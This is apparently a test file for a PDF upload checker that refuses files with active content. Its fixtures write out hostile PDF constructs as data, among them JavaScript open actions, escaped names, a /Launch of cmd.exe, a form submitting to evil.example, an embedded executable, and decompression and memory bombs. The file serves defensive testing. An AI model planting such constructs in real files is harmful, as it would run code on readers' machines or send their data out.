// The check of an uploaded periodical PDF: read by a PDF parser, a document with pages, and no active
// content wherever it hides (compressed object streams, objects nothing refers to, names written with
// #xx escapes, objects the parser cannot read). The checking process's own limits: its time and its memory.
import { readdirSync, readFileSync, writeFileSync } from 'node:fs';
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { deflateSync } from 'node:zlib';
import { PDFName, PDFString } from 'pdf-lib';
import { afterAll, describe, expect, it } from 'vitest';
import { sovrikaDir } from '../src/files/paths.ts';
import { checkPdf } from '../src/console/pdf-check.ts';
import { inspectPdf, MAX_UNPACKED } from '../src/console/pdf-inspect.ts';
import { onePage, pdfWith, plainPdf, rawPdf } from './pdf-fixtures.ts';

const scratch = mkdtempSync(join(tmpdir(), 'tarnel-pdf-check-'));
afterAll(() => rmSync(scratch, { recursive: true, force: true }));

const ACTIVE = /The PDF carries active content, which the periodical must not have: /;

describe('a periodical PDF', () => {
  it.each(readdirSync(sovrikaDir).filter((name) => name.endsWith('.pdf')))('of the demo content (%s) passes', async (name) => {
    const verdict = await inspectPdf(readFileSync(join(sovrikaDir, name)));
    expect(verdict).toMatchObject({ ok: true });
  });

  it.each([
    ['of three pages', 3, () => plainPdf(3)],
    ['with its objects in compressed object streams', 2, () => plainPdf(2, { objectStreams: true })],
    ['that opens at its first page, fitted (/OpenAction as a destination)', 1, () => rawPdf(onePage('/OpenAction [3 0 R /Fit]'))],
    ['that opens through a GoTo action', 1, () => rawPdf(onePage('/OpenAction << /S /GoTo /D [3 0 R /Fit] >>'))],
    ['with a web link', 1, () => rawPdf(onePage('', '/Annots [<< /Type /Annot /Subtype /Link /Rect [0 0 9 9] /A << /S /URI /URI (https://pau.edu/) >> >>]'))],
  ])('%s passes, with its pages counted', async (_name, pages, make) => {
    const verdict = await inspectPdf(await make());
    expect(verdict).toMatchObject({ ok: true, pages });
  });

  it.each([
    ['HTML behind a PDF header and end mark', Buffer.from('%PDF-1.4\n<html><body><script>alert(1)</script></body></html>\n%%EOF\n'), /not a PDF that can be read/],
    ['a catalog without pages', rawPdf(['<< /Type /Catalog >>']), /not a PDF that can be read \(it has no readable catalog of pages\)/],
    ['a page tree without pages', rawPdf(['<< /Type /Catalog /Pages 2 0 R >>', '<< /Type /Pages /Kids [] /Count 0 >>']), /has no pages/],
    ['a page tree that contains itself', rawPdf(['<< /Type /Catalog /Pages 2 0 R >>', '<< /Type /Pages /Kids [2 0 R] /Count 1 >>']), /no readable catalog of pages/],
    ['an encrypted file', rawPdf([...onePage(), '<< /Filter /Standard /V 2 /R 3 /O <00> /U <00> /P -4 >>'], '/Root 1 0 R /Encrypt 4 0 R'), /encrypted/],
  ])('is refused: %s', async (_name, bytes, reason) => {
    const verdict = await inspectPdf(bytes);
    expect(verdict.ok).toBe(false);
    if (!verdict.ok) expect(verdict.reason).toMatch(reason);
  });

  it.each([
    ['JavaScript run on opening (/OpenAction)', onePage('/OpenAction << /S /JavaScript /JS (app.alert\\(1\\)) >>'), /JavaScript/],
    ['the same with its names written in #xx escapes', onePage('/OpenAction << /S /Java#53cript /#4A#53 (app.alert\\(1\\)) >>'), /JavaScript/],
    ['a document script (/Names /JavaScript)', [...onePage('/Names << /JavaScript 4 0 R >>'), '<< /Names [(a) << /S /JavaScript /JS (x) >>] >>'], /JavaScript/],
    ['a link that starts a program (/Launch)', onePage('', '/Annots [<< /Type /Annot /Subtype /Link /Rect [0 0 9 9] /A << /S /Launch /F (cmd.exe) >> >>]'), /\/Launch/],
    ['actions of a page (/AA)', onePage('', '/AA << /O << /S /URI /URI (https://evil.example/) >> >>'), /\/AA/],
    ['an embedded file', [...onePage('/Names << /EmbeddedFiles << /Names [(a.exe) 4 0 R] >> >>'), '<< /Type /Filespec /F (a.exe) /EF << /F 5 0 R >> >>', '<< /Type /EmbeddedFile /Length 2 >>\nstream\nMZ\nendstream'], /embedded files/],
    ['a file attached to a page', onePage('', '/Annots [<< /Type /Annot /Subtype /FileAttachment /Rect [0 0 9 9] /FS (a.exe) >>]'), /embedded files/],
    ['an XFA form', onePage('/AcroForm << /Fields [] /XFA 4 0 R >>').concat('<< /Length 7 >>\nstream\n<xdp/>\nendstream'), /XFA/],
    ['a form that sends data', onePage('', '/Annots [<< /Type /Annot /Subtype /Widget /Rect [0 0 9 9] /A << /S /SubmitForm /F (https://evil.example/) >> >>]'), /sends data/],
    ['an action nothing refers to', [...onePage(), '<< /S /JavaScript /JS (app.alert\\(1\\)) >>'], /JavaScript/],
    ['JavaScript in an object the parser cannot read', [...onePage('/OpenAction 4 0 R'), '<< /S /JavaScript /JS (alert) ) >>'], /JavaScript/],
    ['several kinds at once, each named once', onePage('/OpenAction << /S /JavaScript /JS (a) /Next << /S /JavaScript /JS (b) >> >>', '/AA << /O << /S /Launch /F (x) >> >>'), /JavaScript; .*\/Launch|\/Launch.*; JavaScript/],
  ])('is refused, naming it, when it carries %s', async (_name, objects, what) => {
    const verdict = await inspectPdf(rawPdf(objects));
    expect(verdict.ok).toBe(false);
    if (!verdict.ok) {
      expect(verdict.reason).toMatch(ACTIVE);
      expect(verdict.reason).toMatch(what);
      expect(verdict.reason.match(/JavaScript/g)?.length ?? 0).toBeLessThanOrEqual(1);
    }
  });

  it('is refused for JavaScript kept inside a compressed object stream', async () => {
    const bytes = await pdfWith(
      (doc) => {
        const action = doc.context.register(doc.context.obj({ S: 'JavaScript', JS: PDFString.of('app.alert(1)') }));
        doc.catalog.set(PDFName.of('OpenAction'), action);
      },
      { objectStreams: true },
    );
    // Nothing of it can be read in the file's bytes.
    expect(bytes.toString('latin1')).not.toMatch(/JavaScript/);
    const verdict = await inspectPdf(bytes);
    expect(verdict).toMatchObject({ ok: false, reason: expect.stringMatching(/JavaScript/) });
  });

  it('is refused when a compressed object stream unpacks to more than its limit, before it is parsed', async () => {
    const unpacked = Buffer.alloc(MAX_UNPACKED + 1024, 0x20);
    const packed = deflateSync(unpacked);
    const bytes = rawPdf([...onePage(), `<< /Type /ObjStm /N 1 /First 4 /Filter /FlateDecode /Length ${packed.length} >>\nstream\n${packed.toString('latin1')}\nendstream`]);
    expect(bytes.length).toBeLessThan(200_000);
    const verdict = await inspectPdf(bytes);
    expect(verdict).toMatchObject({ ok: false, reason: expect.stringMatching(/unpacks to more than 32 MB/) });
  });
});

describe('the checking process', () => {
  const file = (name: string, bytes: Buffer) => {
    const path = join(scratch, name);
    writeFileSync(path, bytes);
    return path;
  };

  it('answers the verdict for a file', async () => {
    expect(await checkPdf(file('good.pdf', await plainPdf(2)))).toMatchObject({ ok: true, pages: 2, sha256: expect.stringMatching(/^[0-9a-f]{64}$/) });
    expect(await checkPdf(file('script.pdf', rawPdf(onePage('/OpenAction << /S /JavaScript /JS (x) >>'))))).toMatchObject({ ok: false, reason: expect.stringMatching(ACTIVE) });
  });

  it('gives up a file it has not checked within its time', async () => {
    const verdict = await checkPdf(file('slow.pdf', await plainPdf(1)), 1);
    expect(verdict).toEqual({ ok: false, reason: 'The PDF could not be checked within 0.001 seconds: it is too complex' });
  });

  it('ends, and only it, when a file exhausts its memory', async () => {
    // Some ten million numbers in one array: more objects than the process's heap holds.
    const numbers = '0 '.repeat(10_000_000);
    const verdict = await checkPdf(file('many.pdf', rawPdf([...onePage(), `[${numbers}]`])));
    expect(verdict).toMatchObject({ ok: false, reason: expect.stringMatching(/too complex to be checked/) });
  }, 60_000);
});
